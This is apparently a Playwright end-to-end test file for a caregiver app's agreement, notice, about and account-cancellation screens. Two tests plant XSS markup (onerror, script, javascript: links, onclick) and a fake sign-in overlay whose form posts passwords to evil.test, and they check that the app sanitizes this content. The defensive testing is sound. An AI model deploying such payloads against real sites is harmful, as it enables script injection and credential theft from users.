/*
 * Walks the browser through the screens around an account: the agreement reader, the banner and
 * notice reader, about and contact, and account cancellation. Each test gives `standIn` the
 * replies or faults it needs before the step that asks for them, signs in where the screen
 * requires it, and then checks what is drawn. Requests recorded by `standIn` and the device calls
 * recorded on `window` show what the app sent or handed to the phone. Markup tests plant globals
 * that a script or handler would set, and expect them to stay undefined.
 */
import { ROUTE } from '../src/router/route'
import type { Page } from '@playwright/test'
import { test, expect } from './support/fixtures'
import { toast } from './support/front'
import { ENTRY_ROUTE, MERCHANT_HOME_ROUTE, openSignIn, screen, signIn } from './support/signIn'

const AGREEMENT = ROUTE.agreement
const BANNER_DETAIL = ROUTE.bannerDetail
const MINE = ROUTE.merchantMine
const ABOUT = ROUTE.about
const CONTACT = ROUTE.contact
const CANCEL = ROUTE.cancelAccount

/** One banner that opens its own page, so the carousel cannot turn away under the tap. */
const SERVICE_BANNER = {
  banner_id: 1,
  code: 'enterprise_index_banner',
  file_id: 'banner-8001',
  jump_type: 2,
  url: '',
  content: '<h3>澄舟陪护服务标准</h3><p>每一位陪护师均持证上岗，入职前完成护理培训并通过健康体检。</p>',
}
/**
 * Looks for the title inside one route's screen, so the bar of another screen that is still
 * mounted cannot satisfy the check.
 */
const barTitle = (page: Page, route: string) => screen(page, route).locator('.comm-nav-bar .title')

/**
 * Needs the app to be open already, since it begins with the sign-in form. Waiting for a row of
 * the tab before returning means callers can tap at once. The result is a locator, looked up
 * afresh on each use, so it stays usable after other screens have been opened and closed.
 */
async function openMine(page: Page, mobile = '13800000001') {
  await signIn(page, mobile)
  await page.locator('.van-tabbar').getByText('我的').click()
  const mine = screen(page, MINE)
  await expect(mine.getByText('关于软件')).toBeVisible()
  return mine
}

test.describe('agreement screen', () => {
  test('from sign-in shows both titles joined by "、" and both bodies in order, as selectable text; the count-down is stopped', async ({ openApp }) => {
    const { page, entry } = await openSignIn(openApp)
    await entry.getByPlaceholder('请输入您的手机号').fill('13800000003')
    await entry.getByText('获取验证码', { exact: true }).click()
    // The pattern wants exactly two digits: "重新获取45s" matches and "重新获取9s" does not. It therefore
    // has to be checked soon after the code is requested.
    await expect(entry.getByText(/^重新获取\d{2}s$/)).toBeVisible()
    await entry.getByText('《会员服务协议、隐私政策》').click()
    const reader = screen(page, AGREEMENT)
    await expect(barTitle(page, AGREEMENT)).toHaveText('会员服务协议、隐私政策')
    const bodies = reader.locator('.safe-html')
    // Two separate bodies, one per agreement. Waiting for the count first makes the index lookups
    // below refer to a finished list.
    await expect(bodies).toHaveCount(2)
    await expect(bodies.nth(0)).toContainText('欢迎您使用澄舟陪护工作端')
    await expect(bodies.nth(1)).toContainText('深知个人信息对您的重要性')
    await expect(bodies.nth(0)).toHaveCSS('user-select', 'text')
    await reader.getByRole('button', { name: '返回' }).click()
    // The plain label replaces the running "重新获取…s" text, which is how the stopped count-down
    // shows after the return.
    await expect(entry.getByText('获取验证码', { exact: true })).toBeVisible()
  })

  // Each piece of the planted markup sets a global of its own, so a failure tells whether the
  // image handler, the script, the link or the click handler ran. The test looks at the outcome
  // twice: in the markup that was left and in those globals.
  test('renders backend markup without running its script, event handlers or javascript: links', async ({ openApp, standIn }) => {
    // Set before the app opens, so the reader receives this body when it asks for the agreement.
    await standIn.control('agreement', {
      code: 'caregiver_user_agreement',
      content:
        '<p>第一条 总则</p><img src="x" onerror="window.__ranOnError = 1"><script>window.__ranScript = 1</script>' +
        '<a href="javascript:window.__ranLink = 1">查看附件</a><p onclick="window.__ranClick = 1">第二条</p>',
    })
    const { page, entry } = await openSignIn(openApp)
    await entry.getByText('《会员服务协议、隐私政策》').click()
    const body = screen(page, AGREEMENT).locator('.safe-html').first()
    await expect(body.getByText('第一条 总则')).toBeVisible()
    // A javascript: link and an onclick run only when tapped. Without these two taps their globals
    // would stay undefined whatever the reader did.
    await body.getByText('查看附件').click()
    await body.getByText('第二条').click()
    expect(await body.evaluate((el) => el.innerHTML)).not.toMatch(/script|onerror|onclick|javascript:/i)
    // The image has to remain: cleaning takes the handler off an element and does not drop the
    // element with it.
    await expect(body.locator('img')).toHaveCount(1)
    expect(await page.evaluate(() => [window.__ranOnError, window.__ranScript, window.__ranLink, window.__ranClick])).toEqual([undefined, undefined, undefined, undefined])
  })
})

test.describe('banner and notice reader', () => {
  test('a banner entry shows its own content under "查看详情" and asks for nothing', async ({ openApp, page, standIn }) => {
    // This banner brings its own `content` and no `inform_id`, which is the case where the reader
    // has nothing to fetch.
    await standIn.control('banners', { code: 'enterprise_index_banner', banners: [SERVICE_BANNER] })
    await openApp()
    await signIn(page, '13800000001')
    await screen(page, MERCHANT_HOME_ROUTE).locator('.banner-image').click()
    await expect(barTitle(page, BANNER_DETAIL)).toHaveText('查看详情')
    await expect(screen(page, BANNER_DETAIL).getByText('澄舟陪护服务标准')).toBeVisible()
    // Asked only once the content is on screen. Before the reader had opened, an empty list would
    // prove nothing.
    expect(await standIn.requests('api/nurse/common/getInformDetail')).toEqual([])
  })

  test('a notice is fetched by its inform_id under "通知详情", and its markup is cleaned too', async ({ openApp, page, standIn }) => {
    await standIn.control('inform', { inform_id: 9002, content: '<p>护理记录须当日提交</p><img src="x" onerror="window.__ranOnError = 1">' })
    // No `content` here, only an `inform_id` equal to the one given to the notice above, so the
    // text on screen can come only from the fetched notice.
    await standIn.control('banners', { code: 'enterprise_index_banner', banners: [{ banner_id: 1, file_id: 'banner-8001', jump_type: 2, inform_id: 9002 }] })
    await openApp()
    await signIn(page, '13800000001')
    await screen(page, MERCHANT_HOME_ROUTE).locator('.banner-image').click()
    await expect(barTitle(page, BANNER_DETAIL)).toHaveText('通知详情')
    await expect(screen(page, BANNER_DETAIL).getByText('护理记录须当日提交')).toBeVisible()
    const [asked] = await standIn.requests('api/nurse/common/getInformDetail')
    // Query values travel as text, hence '9002' for the number 9002.
    expect(asked).toMatchObject({ method: 'GET', query: { inform_id: '9002' } })
    const body = screen(page, BANNER_DETAIL).locator('.safe-html')
    await expect(body.locator('img')).toHaveCount(1)
    expect(await body.evaluate((el) => el.innerHTML)).not.toMatch(/onerror/i)
    expect(await page.evaluate(() => window.__ranOnError)).toBeUndefined()
  })

  test('a notice that tries to draw a fake sign-in over the app shows as plain text, and its link opens in the system browser', async ({ openApp, page, standIn }) => {
    const fake =
      '<style>body{background:red}</style>' +
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">' +
      '<form action="https://evil.test/steal"><input type="password" placeholder="请输入密码"><button>登录</button></form>' +
      '<a href="https://evil.test/login">重新登录</a></div>' +
      '<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">'
    // The markup combines a page-wide style, a covering layer, a form, embedded frames and one
    // ordinary link. Of these, only the link's text and target are expected to keep working.
    await standIn.control('inform', { inform_id: 9003, content: fake })
    await standIn.control('banners', { code: 'enterprise_index_banner', banners: [{ banner_id: 1, file_id: 'banner-8001', jump_type: 2, inform_id: 9003 }] })
    await openApp()
    await signIn(page, '13800000001')
    await screen(page, MERCHANT_HOME_ROUTE).locator('.banner-image').click()
    const body = screen(page, BANNER_DETAIL).locator('.safe-html')
    await expect(body.getByText('重新登录')).toBeVisible()
    // The `[style]` part also covers inline styles, so the outer div may stay but must lose the
    // attribute that would pin it over the app.
    await expect(body.locator('style, form, input, button, iframe, object, embed, [style]')).toHaveCount(0)
    // Checks the effect and not only the markup: had the style element been applied, the body
    // would compute to exactly this red.
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
    const layer = await body.locator('div').first().evaluate((el) => getComputedStyle(el).position)
    expect(layer).not.toBe('fixed')
    await body.getByText('重新登录').click()
    await expect(screen(page, BANNER_DETAIL)).toBeVisible()
    // The call record may not exist yet, hence the empty fallback. It is polled because the tap
    // returns before the link has necessarily been handed over. With the reader still visible,
    // this shows the link left through `openUrl` and did not replace the app's own page.
    const opened = () => page.evaluate(() => (window.__deviceCalls ?? []).filter((c) => c.call === 'openUrl').map((c) => c.args))
    await expect.poll(opened).toEqual([['https://evil.test/login']])
  })

  test('a refused notice leaves the reader empty under "通知详情"', async ({ openApp, page, standIn }) => {
    await standIn.control('banners', { code: 'enterprise_index_banner', banners: [{ banner_id: 1, file_id: 'banner-8001', jump_type: 2, inform_id: 9002 }] })
    // The refusal carries its own message, and the toast is expected to repeat it word for word.
    await standIn.fault('api/nurse/common/getInformDetail', { kind: 'code', code: 211, msg: '通知不存在' })
    await openApp()
    await signIn(page, '13800000001')
    await screen(page, MERCHANT_HOME_ROUTE).locator('.banner-image').click()
    await expect(toast(page)).toHaveText('通知不存在')
    // The title does not depend on the answer: a banner with an `inform_id` is read as a notice
    // even when the fetch is refused.
    await expect(barTitle(page, BANNER_DETAIL)).toHaveText('通知详情')
    await expect(screen(page, BANNER_DETAIL).locator('.safe-html')).toBeEmpty()
  })
})

test.describe('about and contact', () => {
  test('the about screen shows the version, leads to the contact lines and opens each agreement by its own title', async ({ openApp, page }) => {
    await openApp()
    const mine = await openMine(page)
    await mine.getByText('关于软件').click()
    const about = screen(page, ABOUT)
    await expect(barTitle(page, ABOUT)).toHaveText('关于我们')
    await expect(about.getByText('澄舟陪陪护')).toBeVisible()
    await expect(about.locator('.row').filter({ hasText: '当前版本' })).toContainText('1.2.0')
    // A picture that failed to load still occupies its box but reports a natural width of 0, so
    // visibility alone would not catch it.
    expect(await about.locator('.logo').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
    await about.getByText('联系我们').click()
    const contact = screen(page, CONTACT)
    // An array makes Playwright compare the number and the order of the lines as well as their
    // text.
    await expect(contact.locator('.line')).toHaveText(['客服电话:400-800-1234', '澄舟健康科技有限公司', '网址:www.chengzhou-care.cn', '商务合作:service@chengzhou-care.cn'])
    await contact.getByText('澄舟健康科技有限公司').click()
    // Tapping a plain line must not reach the device. There is no fallback here, so the record has
    // to exist and be empty.
    expect(await page.evaluate(() => window.__deviceCalls)).toEqual([])
    await contact.getByRole('button', { name: '返回' }).click()
    await about.getByText('《陪护师用户协议》').click()
    await expect(barTitle(page, AGREEMENT)).toHaveText('陪护师用户协议')
    // Opened from here, the reader holds one agreement; from sign-in the same screen holds two.
    await expect(screen(page, AGREEMENT).locator('.safe-html')).toHaveCount(1)
    await expect(screen(page, AGREEMENT)).toContainText('欢迎您使用澄舟陪护工作端')
    await screen(page, AGREEMENT).getByRole('button', { name: '返回' }).click()
    await about.getByText('《隐私政策》').click()
    await expect(barTitle(page, AGREEMENT)).toHaveText('隐私政策')
    await expect(screen(page, AGREEMENT)).toContainText('深知个人信息对您的重要性')
  })
})

test.describe('account cancellation', () => {
  test('"取消" sends nothing; a confirmed cancellation toasts "注销成功" and lands on the sign-in screen with the sign-in cleared', async ({ openApp, page, standIn }) => {
    await openApp()
    const mine = await openMine(page, '13800000002')
    await mine.getByText('注销账号').click()
    const cancel = screen(page, CANCEL)
    await expect(cancel.getByText('为保证您的账号安全，在您提交的注销申请生效前，需要同时满足以下条件')).toBeVisible()
    await cancel.getByRole('button', { name: '申请注销' }).click()
    const dialog = page.locator('.van-popup').filter({ hasText: '确定申请注销吗？' })
    await expect(dialog).toBeVisible()
    await expect(dialog.locator('.title')).toHaveText('申请注销')
    await dialog.getByText('取消').click()
    await expect(dialog).toBeHidden()
    // Checked before the second round, because the same request is expected once the dialog is
    // confirmed.
    expect(await standIn.requests('api/nurse/login/writeOff')).toEqual([])
    await cancel.getByRole('button', { name: '申请注销' }).click()
    // The match must be exact: the question "确定申请注销吗？" contains the same word, so a loose match
    // would find two elements.
    await dialog.getByText('确定', { exact: true }).click()
    await expect(toast(page)).toHaveText('注销成功')
    await expect(screen(page, ENTRY_ROUTE)).toBeVisible()
    const [sent] = await standIn.requests('api/nurse/login/writeOff')
    expect(sent.method).toBe('DELETE')
    // Keeps the names of keys that still exist, so a failure lists exactly what the sign-out left
    // behind.
    const left = await page.evaluate(() => ['Authorization', 'accountInfo', 'UserInfo', 'refresh_token', 'token_expire_time'].filter((key) => localStorage.getItem(key) !== null))
    expect(left).toEqual([])
  })

  test('a refused cancellation keeps the user signed in on the screen', async ({ openApp, page, standIn }) => {
    await openApp()
    const mine = await openMine(page, '13800000002')
    await mine.getByText('注销账号').click()
    // Has to be in place before the dialog is confirmed, since that is when the request goes out.
    await standIn.fault('api/nurse/login/writeOff', { kind: 'code', code: 211, msg: '存在进行中的订单，暂不能注销' })
    const cancel = screen(page, CANCEL)
    await cancel.getByRole('button', { name: '申请注销' }).click()
    await page.locator('.van-popup').filter({ hasText: '确定申请注销吗？' }).getByText('确定', { exact: true }).click()
    await expect(toast(page)).toHaveText('存在进行中的订单，暂不能注销')
    await expect(cancel).toBeVisible()
    // The kept token shows that a refusal does not run the clearing that follows a successful
    // cancellation.
    expect(await page.evaluate(() => localStorage.getItem('Authorization'))).not.toBeNull()
  })
})

/**
 * The imports make this a module, so new `window` fields need a global declaration. They are
 * optional because they stay unset unless planted markup manages to run.
 */
declare global {
  interface Window {
    __ranOnError?: number
    __ranScript?: number
    __ranLink?: number
    __ranClick?: number
  }
}
